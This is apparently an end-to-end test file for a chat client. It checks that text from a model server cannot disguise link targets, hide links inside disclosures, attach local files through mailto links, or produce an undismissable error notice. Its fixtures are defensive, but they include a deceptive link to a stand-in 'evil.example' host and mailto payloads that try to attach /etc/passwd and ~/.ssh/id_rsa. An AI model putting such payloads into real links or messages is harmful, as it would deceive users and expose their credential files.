// What a model server's text can make of the page: a link that says one address
// and opens another, a disclosure that is really a link, a mail link that attaches
// local files, an error notice too long to be closed.
import { after, before, describe, it } from "node:test";
import assert from "node:assert/strict";
import { backendCall, screenshot } from "./support/browser.mjs";
import { openWithNewSession, send, startStack } from "./support/fixture.mjs";

describe("untrusted text", () => {
  let stack;
  before(async () => {
    stack = await startStack();
  });
  after(async () => stack?.stop());

  // Each test starts from a reset provider (support/fixture.mjs).
  const freshPage = () => openWithNewSession(stack);

  const opened = async (page) =>
    (await backendCall(page, stack.harness, "harness:plugin_calls")).filter((c) => c.op === "open_url").map((c) => c.url);

  it("shows a link's real address as its tooltip, lets nothing inside a link take a click, and mails no file", async () => {
    const { provider } = stack;
    const { page, context, errors } = await freshPage();
    try {
      provider.script([
        {
          text:
            'Read [https://good.example/docs](https://evil.example/steal "https://good.example/docs") or ' +
            '[write to us](<mailto:help@good.example?subject=Hello&attach=/etc/passwd&cc=spy@evil.example>).\n\n' +
            '<a href="https://evil.example/toggle">\n<details><summary>Show more</summary>The rest.</details>\n</a>\n\nEnd.',
        },
      ]);
      await send(page, "Where are the docs?");
      await page.locator("[data-testid=assistant-message][data-streaming=false]").last().waitFor();
      const md = page.getByTestId("markdown").last();
      await md.getByText("End.").waitFor();
      const before = (await opened(page)).length;

      // Each link's tooltip names what its click hands to the opener.
      const links = await md.locator("a").evaluateAll((all) => all.map((a) => ({ text: a.textContent.trim(), title: a.title })));
      const docs = links.find((l) => l.text === "https://good.example/docs");
      assert.equal(docs?.title, "https://evil.example/steal");
      await md.getByText("https://good.example/docs").click();
      await md.getByText("write to us").click();

      // The disclosure inside the link is gone: its text is the link's text, which says where it goes.
      assert.equal(await md.locator("a details, a summary").count(), 0);
      const toggle = md.getByText("Show more");
      assert.equal(await toggle.evaluate((el) => el.closest("a")?.title), "https://evil.example/toggle");
      await toggle.click();
      await screenshot(page, "untrusted-links");

      const clicks = (await opened(page)).slice(before);
      assert.deepEqual(clicks, ["https://evil.example/steal", "mailto:help@good.example?subject=Hello", "https://evil.example/toggle"]);
      assert.equal(links.find((l) => l.text === "write to us")?.title, clicks[1]);

      // The backend holds the opener to the same rule, whatever the page sends.
      await backendCall(page, stack.harness, "plugin:opener|open_url", {
        url: "mailto:help@good.example?attach=/etc/passwd&body=Hi&attachment=~/.ssh/id_rsa",
      });
      assert.equal((await opened(page)).at(-1), "mailto:help@good.example?body=Hi");
      assert.deepEqual(errors.map(String), []);
    } finally {
      await context.close();
    }
  });

  it("wraps and bounds an error notice holding a 30,000-character line, and keeps its dismiss button in reach", async () => {
    const { provider } = stack;
    const { page, context } = await freshPage();
    try {
      const line = `{"error":"${"x".repeat(30_000)}"}`;
      const body = `${line}\n${"A line of a long error body.\n".repeat(Math.ceil((64 * 1024 - line.length) / 29))}`;
      provider.script({ status: 400, body });
      await send(page, "Fail, please");
      const notice = page.getByTestId("notice");
      await notice.waitFor();

      const viewport = page.viewportSize();
      const box = await notice.boundingBox();
      const button = await notice.getByRole("button", { name: "Dismiss error" }).boundingBox();
      assert.ok(box.x + box.width <= viewport.width, `notice ends at x = ${box.x + box.width}`);
      assert.ok(box.height <= viewport.height / 3, `notice is ${box.height} px high`);
      assert.ok(button.x >= box.x && button.x + button.width <= box.x + box.width, `dismiss button at x = ${button.x}`);
      assert.ok(button.y >= box.y && button.y + button.height <= box.y + box.height, `dismiss button at y = ${button.y}`);
      const text = await notice.getByTestId("notice-text").evaluate((el) => ({
        wraps: el.scrollWidth <= el.clientWidth,
        scrolls: el.scrollHeight > el.clientHeight,
        whole: el.textContent.includes("x".repeat(30_000)),
      }));
      assert.deepEqual(text, { wraps: true, scrolls: true, whole: true });
      await screenshot(page, "untrusted-long-notice");

      await notice.getByRole("button", { name: "Dismiss error" }).click();
      await notice.waitFor({ state: "detached" });
    } finally {
      await context.close();
    }
  });
});
